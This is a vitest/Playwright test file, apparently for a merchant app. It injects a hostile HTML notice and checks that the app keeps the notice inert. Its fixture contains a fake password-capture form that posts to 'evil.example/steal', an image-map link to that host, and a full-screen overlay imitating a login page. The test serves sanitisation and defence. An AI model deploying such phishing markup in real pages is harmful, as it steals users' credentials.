import { expect, test } from 'vitest'
import { roadForFile } from './support'

// A notice written to take the app over: a form, an image map and a fixed full-screen overlay stay inert inside it.

const HOSTILE = [
  '<p>门店系统安全升级</p>',
  '<form action="https://evil.example/steal" method="post"><p>请重新输入登录密码</p><input name="pwd" placeholder="登录密码"><button>确认提交</button></form>',
  '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" width="300" height="80" usemap="#m" alt="活动图"><map name="m"><area href="https://evil.example/map" shape="rect" coords="0,0,300,80"></map>',
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">假登录页面</div>',
].join('')

const road = roadForFile({ loggedIn: true }, async (r) => {
  const notices = (r.gw.world as unknown as { merchant: { notices: Record<string, unknown>[] } }).merchant.notices
  notices.unshift({ id: 999, title: '紧急安全通知', title2: '请立即处理', content: HOSTILE, created: '2024-12-01 09:00:00' })
})

test('a form, an image-map link and a fixed overlay in a notice do nothing outside the notice', async () => {
  const { page, context } = road
  const outside: string[] = []
  page.on('request', (req) => {
    if (req.url().includes('evil.example')) outside.push(req.url())
  })
  const opened: string[] = []
  context.on('page', (p) => opened.push(p.url()))

  await page.goto('/')
  await page.getByRole('tab', { name: '我的' }).click()
  await page.getByRole('button', { name: '通知', exact: true }).click()
  await page.getByText('紧急安全通知').click()
  await page.getByText('门店系统安全升级').waitFor()
  const address = page.url()

  // Nothing to type into, nothing that posts.
  const notice = page.locator('.qel-html')
  expect(await notice.locator('form, input, button, map, area').count()).toBe(0)
  await page.getByText('确认提交').click()
  await page.getByAltText('活动图').click()

  // The overlay stays inside the notice's box; the app bar above it still answers.
  const box = (await notice.boundingBox())!
  const overlay = (await page.getByText('假登录页面').boundingBox())!
  expect(overlay.y).toBeGreaterThanOrEqual(box.y)
  expect(overlay.y + overlay.height).toBeLessThanOrEqual(box.y + box.height + 1)
  expect(overlay.height).toBeLessThan(667)
  const atTop = await page.evaluate(() => document.elementFromPoint(20, 20)?.closest('.qel-html') !== null)
  expect(atTop).toBe(false)

  await page.waitForTimeout(300)
  expect(page.url()).toBe(address)
  expect(outside).toEqual([])
  expect(opened).toEqual([])

  await page.goBack()
  await page.getByText('系统升级公告').waitFor()
})
